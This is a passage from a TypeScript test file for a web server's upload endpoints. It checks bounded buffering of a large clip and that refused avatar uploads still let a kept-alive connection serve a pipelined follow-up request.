      const size = 4 * 1024 * 1024;
      const res = await upload(server.base, '/community/shareClip', sampleFile('webm', 'video/webm', size), token);
      expect(res.status).toBe(200);
      const [stored] = filesIn(server.ctx.uploads.dir);
      expect(fs.readFileSync(path.join(server.ctx.uploads.dir, stored)).equals(Buffer.from(sampleBytes('webm', size)))).toBe(true);
      // At most what one read of the connection brings beyond the disk's own buffer.
      expect(d.mostBuffered()).toBeLessThanOrEqual(1024 + 64 * 1024);
    } finally {
      d.restore();
    }
  });
});

describe('a refused upload\'s connection', () => {
  it.each([
    ['of another kind', () => formOf([{ name: 'file', filename: 'f', type: 'application/octet-stream', data: Buffer.alloc(200_000, 0x3c) }])],
    ['past the quota', () => formOf([{ name: 'file', filename: 'f', type: 'application/octet-stream', data: sampleBytes('png', 200_000) }])],
  ])('a picture refused %s before its end leaves its connection serving the next request once it is sent', async (why, bodyOf) => {
    const { port } = new URL(server.base);
    const token = await server.tokenOf(1);
    // Lowered below the 200,000 bytes of the picture, so the declared length is refused before the
    // form is parsed. The other case is refused inside the parser, after the first bytes; both
    // have to let the rest of the body run off.
    if (why === 'past the quota') server.ctx.uploads.quota.user = 100_000;
    try {
      const body = bodyOf();
      const socket = net.connect(Number(port), '127.0.0.1');
      let got = Buffer.alloc(0);
      socket.on('data', (c: Buffer) => (got = Buffer.concat([got, c])));
      socket.write(`POST /user/uploadAvatar HTTP/1.1\r\nHost: x\r\nAuthorization: Bearer ${token}\r\nContent-Type: multipart/form-data; boundary=${BOUNDARY}\r\nContent-Length: ${body.length}\r\n\r\n`);
      socket.write(body);
      // Sent on the same connection without waiting for the first answer. The server reaches it
      // only after the whole refused body has been read, which is why `receive` resumes the body
      // on a refusal other than a 413.
      socket.write('GET /__test/outbox HTTP/1.1\r\nHost: x\r\n\r\n');
      // Wants both answers in order on one socket: a 4xx or 5xx for the picture, then a 200 whose
      // body is the empty list. The end anchor keeps it waiting until the second answer is whole.
      await vi.waitFor(() => expect(got.toString()).toMatch(/^HTTP\/1\.1 [45]\d\d [\s\S]*HTTP\/1\.1 200 OK[\s\S]*\r\n\r\n\[\]$/), { timeout: 10_000 });
      socket.destroy();
      expect(filesIn(server.ctx.uploads.dir)).toEqual([]);
      expect(server.ctx.uploads.reserved(1)).toEqual({ user: 0, total: 0 });
    } finally {
      // `quota` belongs to the shared server's store, so the lowered value would otherwise reach
      // the tests that follow.
      server.ctx.uploads.quota.user = USER_UPLOAD_QUOTA;
    }
  });
});
